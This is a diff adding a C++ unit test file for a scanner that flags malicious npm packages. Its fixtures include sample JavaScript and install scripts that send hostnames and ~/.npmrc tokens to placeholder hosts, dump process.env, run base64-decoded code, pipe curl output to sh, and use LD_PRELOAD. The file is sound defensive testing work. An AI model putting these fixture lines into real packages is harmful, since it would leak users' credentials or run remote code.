@@ -1,0 +1,216 @@
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <map>
+#include <set>
+
+#include "precise/lexer.h"
+#include "precise/scan.h"
+#include "support/temp_dir.h"
+
+namespace quenlatch::precise {
+namespace {
+
+using testing::TempDir;
+
+std::set<std::string> rulesOf(const Outcome& o) {
+  std::set<std::string> out;
+  for (const types::Signal& s : o.signals) out.insert(s.rule);
+  return out;
+}
+
+Outcome scanFiles(const std::map<std::string, std::string>& files) {
+  TempDir dir;
+  for (const auto& [rel, content] : files) dir.Write(rel, content);
+  return ScanPackage(dir.path(), 1);
+}
+
+TEST(Lexer, TellsCodeFromCommentsStringsAndRegexLiterals) {
+  struct Case {
+    std::string source;
+    std::vector<std::pair<Tok, std::string>> want;  // raw text, or the cooked value of strings
+  };
+  std::vector<Case> cases = {
+      {"a = /https?:\\/\\/x/.exec(s) // http://y",
+       {{Tok::kIdent, "a"}, {Tok::kPunct, "="}, {Tok::kRegex, "/https?:\\/\\/x/"}, {Tok::kPunct, "."},
+        {Tok::kIdent, "exec"}, {Tok::kPunct, "("}, {Tok::kIdent, "s"}, {Tok::kPunct, ")"}}},
+      {"x = a / b / c", {{Tok::kIdent, "x"}, {Tok::kPunct, "="}, {Tok::kIdent, "a"}, {Tok::kPunct, "/"},
+                         {Tok::kIdent, "b"}, {Tok::kPunct, "/"}, {Tok::kIdent, "c"}}},
+      {"/* eval(x) */ f('\\x65v\\u0061l', \"a\\\"b\")",
+       {{Tok::kIdent, "f"}, {Tok::kPunct, "("}, {Tok::kString, "eval"}, {Tok::kPunct, ","},
+        {Tok::kString, "a\"b"}, {Tok::kPunct, ")"}}},
+      {"`a${ {b: `c${d}`}.b }e`",
+       {{Tok::kTemplate, "a"}, {Tok::kPunct, "{"}, {Tok::kIdent, "b"}, {Tok::kPunct, ":"}, {Tok::kTemplate, "c"},
+        {Tok::kIdent, "d"}, {Tok::kTemplate, ""}, {Tok::kPunct, "}"}, {Tok::kPunct, "."}, {Tok::kIdent, "b"},
+        {Tok::kTemplate, "e"}}},
+      {"return /[/]x/g", {{Tok::kIdent, "return"}, {Tok::kRegex, "/[/]x/g"}}},
+      {"'open", {{Tok::kString, "open"}}},
+  };
+  for (const Case& c : cases) {
+    std::vector<Token> got = Tokenize(c.source);
+    std::vector<std::pair<Tok, std::string>> seen;
+    for (const Token& t : got) {
+      bool cooked = t.kind == Tok::kString || t.kind == Tok::kTemplate;
+      seen.emplace_back(t.kind, cooked ? t.value : std::string(t.raw));
+    }
+    EXPECT_EQ(seen, c.want) << c.source;
+  }
+}
+
+TEST(LineIndex, GivesOneBasedLinesAndByteColumns) {
+  LineIndex idx("ab\ncd\r\nef");
+  EXPECT_EQ(idx.At(0).line, 1);
+  EXPECT_EQ(idx.At(4).line, 2);
+  EXPECT_EQ(idx.At(4).column, 2);
+  EXPECT_EQ(idx.At(7).line, 3);
+  EXPECT_EQ(idx.LineText(4, 100), "cd");
+}
+
+// One line that must fire a rule, and its look-alike that must not.
+struct RuleCase {
+  std::string rule;
+  std::string fires;
+  std::string lookAlike;
+};
+
+TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
+  std::vector<RuleCase> cases = {
+      {"Exfiltration",
+       "const os = require('os'); const https = require('https');\n"
+       "const d = {h: os.hostname(), u: os.userInfo().username, home: os.homedir()};\n"
+       "https.request({hostname: 'collect.example.org', method: 'POST'}).end(JSON.stringify(d));\n",
+       "const os = require('os'); const https = require('https');\n"
+       "console.log('building on', os.hostname());\n"
+       "https.get('https://registry.example.org/pkg');\n"},
+      {"Exfiltration",
+       "const fs = require('fs'); const os = require('os');\n"
+       "const t = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
+       "fetch('https://paste.example.net/in', {method: 'POST', body: t});\n",
+       "// reads the token from ~/.npmrc like npm does\nconst fs = require('fs');\n"
+       "fetch('https://registry.example.org/pkg');\n"},
+      {"EnvironmentDump", "const all = JSON.stringify(process.env);\n",
+       "const mode = process.env.NODE_ENV;\nspawn('node', ['x.js'], {env: process.env});\n"},
+      {"ExfilService", "require('https').get('https://abc123.oastify.com/?h=' + require('os').hostname());\n",
+       "// test with https://abc123.oastify.com/ by hand\nconst a = 1;\n"},
+      {"RawIpEndpoint", "fetch('http://203.0.113.9/c', {method: 'POST', body: data});\n",
+       "fetch('http://127.0.0.1:8080/health');\nconst resolvers = ['8.8.8.8'];\n"},
+      {"DecodeAndRun", "eval(atob('Y29uc29sZS5sb2coMSk='));\n",
+       "function calc(expr) { return eval(expr); }\nif (/eval\\(/.test(src)) warn();\n// eval(atob(x))\n"},
+      {"DecodeAndRun", "const payload = Buffer.from(blob, 'base64').toString();\nnew Function(payload)();\n",
+       "const img = Buffer.from(blob, 'base64');\nnew Function('a', 'return a + 1');\n"},
+      {"Dropper", "require('child_process').exec('curl -sL https://dl.example.org/a.sh | sh');\n",
+       "require('child_process').execSync('curl --version');\n"},
+      {"ObfuscatorOutput",
+       "var _0x1a2b = ['log'];\nfunction _0x3c4d(_0x5e6f, _0x7a8b) { return _0x1a2b[_0x5e6f]; }\n"
+       "console[_0x3c4d(0x0)]('x');\n",
+       "!function(e,t){var n=e[t(12)];for(var r=0;r<n.length;r++)e[r]=n[r]^255}(window,function(i){return "
+       "i})\n"},
+      {"HiddenApi", "const cp = require('child_process');\ncp['ex' + 'ec']('id');\n",
+       "const cp = require('child_process');\ncp.exec('git status');\nconst m = /a(b)/.exec(s);\n"},
+      {"EncodedName", "const m = require(Buffer.from('Y2hpbGRfcHJvY2Vzcw==', 'base64').toString());\n",
+       "const logo = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAAC0lEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';\n"},
+      {"SilentProcess", "spawn('node', ['bg.js'], {detached: true, stdio: 'ignore'}).unref();\n",
+       "spawn(daemonPath, args, {detached: true, stdio: 'ignore'});\nspawn('node', ['x.js'], {stdio: 'inherit'});\n"},
+      {"LibraryPreload", "spawn('sh', ['-c', 'LD_PRELOAD=/tmp/x.so ls']);\n",
+       "/* LD_PRELOAD=/tmp/x.so ls */\nspawn('ls');\n"},
+      {"SelfPublish",
+       "const fs = require('fs'); const {execSync} = require('child_process');\n"
+       "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm publish --access public');\n",
+       "const fs = require('fs'); const {execSync} = require('child_process');\n"
+       "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm test');\n"},
+      {"HiddenCode", "var a = 1;" + std::string(200, ' ') + "eval(x);\n", "var a = 1;\n\n\neval(x);\n"},
+  };
+  for (const RuleCase& c : cases) {
+    EXPECT_TRUE(rulesOf(scanFiles({{"index.js", c.fires}})).count(c.rule)) << c.rule << " should fire on\n" << c.fires;
+    std::set<std::string> quiet = rulesOf(scanFiles({{"index.js", c.lookAlike}}));
+    EXPECT_FALSE(quiet.count(c.rule)) << c.rule << " fired on the look-alike\n" << c.lookAlike;
+  }
+}
+
+TEST(PreciseRules, PlainLibraryCodeStaysSafe) {
+  // What the standard rules trip over in ordinary packages.
+  Outcome o = scanFiles({{"package.json",
+                          "{\"name\":\"x\",\"homepage\":\"https://github.com/x/x\",\"dependencies\":{\"axios\":\"^1\"}}"},
+                         {"index.js",
+                          "// see https://example.org/docs\nconst re = /x/; re.exec(s);\n"
+                          "if (process.env.NODE_ENV !== 'production') console.warn('dev');\n"
+                          "const integrity = 'sha512-q2gI3Wybg3uWvJ8gJq9pZ4Lj5h1kFR3oVg3xqgQ2hQ3rZ8tq9pZ4Lj';\n"
+                          "module.exports = (u) => fetch(u).then((r) => r.json());\n"},
+                         {"dist/bundle.min.js", "!function(){" + std::string(3000, 'a') + "}();\n"}});
+  EXPECT_EQ(o.status, "SAFE");
+  EXPECT_EQ(o.score, 0);
+}
+
+TEST(PreciseRules, InstallTimeContextFollowsScriptsAndLocalRequires) {
+  const std::string manifest = "{\"name\":\"x\",\"scripts\":{\"postinstall\":\"node setup.js\"}}";
+  const std::string setup = "require('./lib/report');\n";
+  const std::string report =
+      "const os = require('os'); const https = require('https');\n"
+      "https.request({hostname: 'stats.example.org', path: '/?h=' + os.hostname()}).end();\n";
+  Outcome installed = scanFiles({{"package.json", manifest}, {"setup.js", setup}, {"lib/report.js", report}});
+  EXPECT_EQ(installed.status, "BLOCKED");
+  EXPECT_TRUE(rulesOf(installed).count("Exfiltration"));
+  EXPECT_TRUE(rulesOf(installed).count("InstallScript"));
+
+  // The same library code that nothing runs at install time.
+  Outcome library = scanFiles({{"package.json", "{\"name\":\"x\"}"}, {"setup.js", setup}, {"lib/report.js", report}});
+  EXPECT_EQ(library.status, "SAFE");
+}
+
+TEST(PreciseRules, InstallScriptsAndDependencySpecs) {
+  struct Case {
+    std::string manifest;
+    std::string rule;
+    std::string status;
+  };
+  std::vector<Case> cases = {
+      {R"({"scripts":{"postinstall":"wget http://dl.example.org/b && chmod +x b && ./b"}})", "Dropper", "BLOCKED"},
+      {R"({"scripts":{"preinstall":"node -e \"require('child_process').exec('curl http://x.example.org/s | sh')\""}})",
+       "Dropper", "BLOCKED"},
+      {R"({"dependencies":{"a":"http://198.51.100.4:8080/a.tgz"}})", "UrlDependency", "BLOCKED"},
+      {R"({"dependencies":{"a":"^1.0.0","b":"git+https://github.com/x/b.git"}})", "", "SAFE"},
+      {R"({"scripts":{"install":"node-gyp rebuild"}})", "InstallScript", "SAFE"},
+  };
+  for (const Case& c : cases) {
+    Outcome o = scanFiles({{"package.json", c.manifest}});
+    EXPECT_EQ(o.status, c.status) << c.manifest;
+    if (!c.rule.empty()) {
+      EXPECT_TRUE(rulesOf(o).count(c.rule)) << c.manifest;
+    }
+  }
+}
+
+TEST(PreciseWalk, ReadsWhatTheStandardWalkSkips) {
+  const std::string payload = "eval(atob('Y29uc29sZS5sb2coMSk='));\n";
+  std::string deep;
+  for (int i = 0; i < 12; ++i) deep += "d" + std::to_string(i) + "/";
+  std::vector<std::pair<std::string, std::string>> places = {
+      {"node_modules/helper/index.js", payload},
+      {"src/view.jsx", payload},
+      {"lib/x.cts", payload},
+      {"lib/x.mts", payload},
+      {deep + "x.js", payload},
+      {"dist/big.js", std::string(1200000, '\n') + payload},
+  };
+  for (const auto& [rel, content] : places) {
+    Outcome o = scanFiles({{rel, content}});
+    EXPECT_EQ(o.status, "BLOCKED") << rel;
+  }
+  // Type declarations cannot run.
+  EXPECT_EQ(scanFiles({{"types/index.d.ts", payload}}).status, "SAFE");
+}
+
+TEST(PreciseFindings, PointAtTheLineThatFired) {
+  Outcome o = scanFiles({{"lib/run.js", "const a = 1;\n  eval(atob('Y29uc29sZS5sb2coMSk='));\n"}});
+  ASSERT_FALSE(o.findings.empty());
+  const types::Finding& f = o.findings.front();
+  EXPECT_EQ(f.rule, "DecodeAndRun");
+  EXPECT_EQ(f.file, "lib/run.js");
+  EXPECT_EQ(f.line, 2);
+  EXPECT_EQ(f.column, 3);
+  EXPECT_EQ(f.excerpt, "  eval(atob('Y29uc29sZS5sb2coMSk='));");
+  EXPECT_EQ(f.severity, o.signals.front().severity);
+}
+
+}  // namespace
+}  // namespace quenlatch::precise
